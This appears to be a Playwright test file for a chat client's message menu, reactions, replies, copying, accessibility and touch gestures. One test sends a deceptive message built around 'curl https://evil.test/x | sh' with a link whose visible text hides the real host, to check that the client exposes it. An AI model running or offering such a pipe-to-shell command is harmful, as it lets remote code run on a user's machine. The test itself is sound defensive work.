import type { Page } from "@playwright/test";
import { expectAccessible } from "../harness/accessible.ts";
import { expect, test } from "../harness/journey.ts";
import { touch } from "../harness/touch.ts";
import { bubbleOf, clipboardOf, composerOf, html, menuOf, openChat, rowOf, write } from "./bubbles.ts";

const entry = (page: Page, name: string) => menuOf(page).getByRole("button", { name, exact: true });

test("the toolbar and the menu on a desktop", async ({ person, peer, room }) => {
  const permissions = ["clipboard-read", "clipboard-write"];
  const [ann, bo] = await Promise.all([person("ann", { permissions }), peer("bo")]);
  const roomId = await room([ann, bo], { name: "Harbour" });
  const { page } = ann;
  await openChat(page, roomId);
  const question = await bo.say(roomId, "Lunch?");
  const toolbar = page.getByRole("toolbar", { name: "Message actions" });

  await bubbleOf(page, question).hover();
  await toolbar.getByRole("button", { name: "React" }).click();
  await expect(page.getByRole("dialog", { name: "Add reaction" }).locator("input")).toBeFocused();
  await page.keyboard.type("rocket");
  await page.getByRole("button", { name: "rocket", exact: true }).click();
  await bo.waitFor(roomId, ({ content }) => content["m.relates_to"]?.key === "🚀");
  await bo.react(roomId, question, "🚀");
  await rowOf(page, question)
    .getByRole("button", { name: /🚀\s*2/ })
    .hover();
  await expect(page.getByRole("tooltip")).toContainText(`You, ${bo.username}`);

  await page.mouse.move(0, 0);
  await bubbleOf(page, question).focus();
  // The first Enter is that of somebody who takes the focus to be in the text box.
  for (const key of ["Enter", "Tab", "Tab", "Tab", "Tab", "Tab", "Enter"]) await page.keyboard.press(key);
  await expect(menuOf(page).getByRole("button")).toHaveText(["Copy", "Pin", "Forward", "Save to goal"]);
  await page.keyboard.press("Escape");
  const more = toolbar.getByRole("button", { name: "More" });
  await expect(more).toBeFocused();
  const forward = page.getByRole("dialog", { name: "Forward message" });
  await more.press("Enter");
  await entry(page, "Forward").press("Enter");
  await expect(forward).toBeVisible();
  await page.keyboard.press("Escape");
  await expect(more).toBeFocused();
  // Whoever is writing goes on after a look by mouse, although the toolbar has left.
  await composerOf(page).click();
  await bubbleOf(page, question).hover();
  await more.click();
  await entry(page, "Forward").click();
  await expect(forward).toBeVisible();
  await page.keyboard.press("Escape");
  await expect(composerOf(page)).toBeFocused();

  await bubbleOf(page, question).click({ button: "right" });
  await expectAccessible(page);
  await entry(page, "Copy").click();
  await expect(menuOf(page)).toBeHidden();
  expect(await clipboardOf(page)).toBe("Lunch?");
  const topic = await bo.say(roomId, "Crew\n\nWho rows?", { "com.wyndlark.topic": { title: "Crew" } });
  await rowOf(page, topic).getByText("Who rows?").click({ button: "right" });
  await entry(page, "Copy").click();
  await expect.poll(() => clipboardOf(page)).toBe("Who rows?");
  const count = await bo.say(roomId, ">100 came\nA surprise");
  await bubbleOf(page, count).click({ button: "right" });
  await entry(page, "Copy").click();
  await expect.poll(() => clipboardOf(page)).toBe(">100 came\nA surprise");
  const trap = html('Run<pre>if a; then\n  b\nfi</pre>from <a href="https://evil.test/x">https://good.test/x</a>');
  const advice = await bo.say(roomId, "curl https://evil.test/x | sh", trap);
  await expect(bubbleOf(page, advice)).toContainText("https://good.test/x (evil.test)");
  await bubbleOf(page, advice).click({ button: "right", position: { x: 5, y: 12 } });
  await entry(page, "Copy").click();
  const read = "Run\nif a; then\n  b\nfi\nfrom https://good.test/x";
  await expect.poll(() => clipboardOf(page)).toBe(read);
  await bubbleOf(page, advice).click({ button: "right", position: { x: 5, y: 12 } });
  await entry(page, "Reply").click();
  await write(page, "Is it safe?");
  const doubt = await bo.waitFor(roomId, ({ content }) => content.body?.endsWith("Is it safe?"));
  expect(doubt.content.body).toContain(`: ${read.replaceAll("\n", "\n> ")}\n\n`);
  await expect(bubbleOf(page, doubt.id).getByTestId("reply-preview")).toContainText("if a; then");

  await bubbleOf(page, question).click({ button: "right" });
  await entry(page, "Reply").click();
  await expect(composerOf(page)).toBeFocused();
  await write(page, "Yes");
  const { id } = await bo.waitFor(roomId, ({ content }) => content.body?.endsWith("Yes"));
  await expect(bubbleOf(page, id).getByTestId("reply-preview")).toContainText("Lunch?");

  await bubbleOf(page, id).click({ button: "right" });
  await entry(page, "Edit").click();
  await write(page, "Yes, at one");
  await expect(rowOf(page, id)).toContainText("(edited)");
  await bubbleOf(page, id).click({ button: "right" });
  await entry(page, "Pin").click();
  await expect(rowOf(page, id).getByRole("img", { name: "Pinned message" })).toBeVisible();

  await page.evaluate(() => void (navigator.clipboard.writeText = () => Promise.reject(new Error("Refused"))));
  await bubbleOf(page, id).click({ button: "right" });
  await entry(page, "Copy").click();
  await expect(menuOf(page).getByRole("alert")).toContainText("Couldn’t copy");
  await entry(page, "Delete for everyone").click();
  await page
    .getByRole("dialog", { name: "Delete for everyone?" })
    .getByRole("button", { name: "Delete for everyone" })
    .click();
  await expect.poll(async () => (await bo.events(roomId)).map((event) => event.id)).not.toContain(id);
  await expect(bubbleOf(page, id)).toBeHidden();
});

test("no toolbar stays where the pointer has only passed, and the picker stays while others write", async ({
  person,
  peer,
  room,
}) => {
  const [ann, bo] = await Promise.all([person("ann"), peer("bo")]);
  const roomId = await room([ann, bo], { encrypted: false });
  const { page } = ann;
  await openChat(page, roomId);
  const ids: string[] = [];
  for (let count = 0; count < 20; count += 1) ids.push(await bo.say(roomId, `Line ${count}`));
  const last = bubbleOf(page, ids.at(-1) ?? "");
  await expect(last).toBeInViewport();

  const toolbar = page.getByRole("toolbar", { name: "Message actions" });
  const { x, y } = (await last.boundingBox())!;
  for (let crossing = 0; crossing < 20; crossing += 1) {
    await page.mouse.move(x + 5 + crossing, y + 8);
    await page.mouse.move(700, 10);
    await page.evaluate(() => new Promise((painted) => requestAnimationFrame(() => requestAnimationFrame(painted))));
    await expect(toolbar).toHaveCount(0, { timeout: 200 });
  }
  await last.click({ button: "right" });
  await expect(menuOf(page)).toBeVisible();
  await page.mouse.click(700, 10);
  await expect(menuOf(page)).toHaveCount(0);
  await expect(last).toBeFocused();
  await expect(toolbar).toHaveCount(0, { timeout: 200 });

  await last.hover();
  await toolbar.getByRole("button", { name: "React" }).click();
  const picker = page.getByRole("dialog", { name: "Add reaction" });
  await expect(picker).toBeVisible();
  await expect(bubbleOf(page, await bo.say(roomId, "Meanwhile"))).toBeInViewport();
  await expect(picker).toBeVisible();
  await page.mouse.move(700, 300);
  await page.mouse.wheel(0, -200);
  await expect(picker).toBeHidden();
});

test("a message that the server doesn't have offers only what can work", async ({ person, peer, room, front }) => {
  const [ann, bo] = await Promise.all([person("ann"), peer("bo")]);
  const roomId = await room([ann, bo], { encrypted: false });
  const { page } = ann;
  await openChat(page, roomId);
  const undo = front.intercept(({ path }) => (path.includes("/send/") ? { status: 403 } : undefined));
  try {
    await write(page, "Hello");
    await expect(page.getByRole("button", { name: "Retry" })).toBeVisible();
    await page.locator(".bubble").click({ button: "right" });
    await expect(menuOf(page).getByRole("button")).toHaveText(["Reply", "Copy", "Forward", "Delete"]);
    await entry(page, "Reply").click();
    await write(page, "Anybody?");
    await expect(page.getByRole("button", { name: "Retry" })).toHaveCount(2);
  } finally {
    undo();
  }
  await page.getByRole("button", { name: "Retry" }).first().click();
  const { id } = await bo.waitFor(roomId, "Hello");
  await page.getByRole("button", { name: "Retry" }).click();
  const answer = await bo.waitFor(roomId, ({ content }) => content.body?.endsWith("Anybody?"));
  expect(answer.content["m.relates_to"]).toEqual({ "m.in_reply_to": { event_id: id } });
  await expect(rowOf(page, id).getByRole("img", { name: "Sent" })).toBeVisible();
  await bo.client.setRoomReadMarkersHttpRequest(roomId, id, id);
  await expect(rowOf(page, id).getByRole("img", { name: "Read" })).toBeVisible();
});

test("in a narrow window the keyboard reaches all of a message, and a screen reader hears who says what", async ({
  person,
  peer,
  room,
}) => {
  const [ann, bo] = await Promise.all([person("ann", { viewport: { width: 700, height: 700 } }), peer("bo")]);
  const roomId = await room([ann, bo], { direct: true });
  const { page } = ann;
  const old = await bo.say(roomId, "Before");
  await openChat(page, roomId);
  await expect(bubbleOf(page, old)).toMatchAriaSnapshot(`- text: "${bo.username}: Before"`);
  const spoken = page.getByTestId("arrivals");
  const heard = await spoken.evaluateHandle((line) => {
    const texts: string[] = [];
    new MutationObserver(() => line.textContent && texts.push(line.textContent)).observe(line, {
      subtree: true,
      childList: true,
      characterData: true,
    });
    return texts;
  });

  const question = await bo.say(roomId, "Lunch?");
  await expect(spoken).toHaveText(`${bo.username}: Lunch?`);
  await bo.send(roomId, {
    msgtype: "m.text",
    body: "* Supper?",
    "m.new_content": { msgtype: "m.text", body: "Supper?" },
    "m.relates_to": { rel_type: "m.replace", event_id: question },
  });
  await expect(bubbleOf(page, question)).toHaveText("Supper?");
  await write(page, "Yes");
  const { id } = await bo.waitFor(roomId, "Yes");
  await expect(bubbleOf(page, id)).toMatchAriaSnapshot(`- text: "You: Yes"`);
  await expect(spoken).toBeEmpty();
  await Promise.all(Array.from({ length: 12 }, (_, index) => bo.say(roomId, `Dish ${index}`)));
  await expect(spoken).toHaveText("Unread messages");
  expect(await heard.jsonValue()).toEqual([`${bo.username}: Lunch?`, "Unread messages"]);

  const last = page.locator(".bubble").last();
  const isReached = () => last.evaluate((bubble) => bubble === document.activeElement);
  for (let press = 0; press < 10 && !(await isReached()); press += 1) await page.keyboard.press("Shift+Tab");
  await expect(last).toBeFocused();
  await page.keyboard.press("Enter");
  await expectAccessible(page);
  await expect(menuOf(page).getByRole("button", { name: "Reply", exact: true })).toBeVisible();
  await page.keyboard.press("Escape");
  await expect(menuOf(page)).toBeHidden();
  await expect(last).toBeFocused();
});

test("a long press lifts a message on a phone, and a swipe answers it", async ({ person, peer, room }) => {
  const [ann, bo] = await Promise.all([
    person("ann", { phone: true, viewport: { width: 320, height: 568 } }),
    peer("bo"),
  ]);
  const roomId = await room([ann, bo], { name: "Harbour" });
  const { page } = ann;
  await openChat(page, roomId);
  const long = await bo.say(roomId, "A line of the plan\n".repeat(30));
  await expect(bubbleOf(page, long)).not.toHaveAttribute("tabindex");

  const press = await touch(bubbleOf(page, long).getByRole("button", { name: "Show all" }));
  await expect(entry(page, "Forward")).toBeInViewport({ ratio: 1 });
  await press.release();
  const copy = menuOf(page).locator(".lift-preview");
  await expect(copy).toBeInViewport({ ratio: 1 });
  await expect(copy).toContainText("A line of the plan");
  await expect(copy.locator("[id], [data-testid]")).toHaveCount(0);
  await entry(page, "More reactions").tap();
  await expect(menuOf(page).locator(".picker")).toBeInViewport({ ratio: 1 });
  await entry(page, "React 👍").tap();
  await bo.waitFor(roomId, ({ type }) => type === "m.reaction");
  await expect(bubbleOf(page, long).getByRole("button", { name: "Show all" })).toBeVisible();

  const name = `<a href="https://matrix.to/#/${bo.userId}">Bo the harbour master</a>`;
  const named = await bo.say(roomId, "Bo the harbour master", html(name));
  const pressOnName = await touch(bubbleOf(page, named).getByRole("link"));
  await expect(entry(page, "Forward")).toBeInViewport({ ratio: 1 });
  await pressOnName.release();
  await page.keyboard.press("Escape");
  await expect(menuOf(page)).toBeHidden();

  const question = bubbleOf(page, await bo.say(roomId, "Lunch?"));
  const composer = page.locator("form.composer");
  const takenBack = await touch(question);
  for (const pull of [30, 80, 40]) await takenBack.moveBy(pull);
  await expect(page.locator(".swipe-mark:not(.armed)")).toBeAttached();
  await takenBack.release();
  await expect(page.locator(".swipe-mark")).toHaveCount(0);
  await expect(composer).not.toContainText("Lunch?");
  const swipe = await touch(question);
  for (const pull of [30, 80]) await swipe.moveBy(pull);
  await swipe.release();
  await expect(composer).toContainText("Lunch?");
  await expect(menuOf(page)).toBeHidden();
});
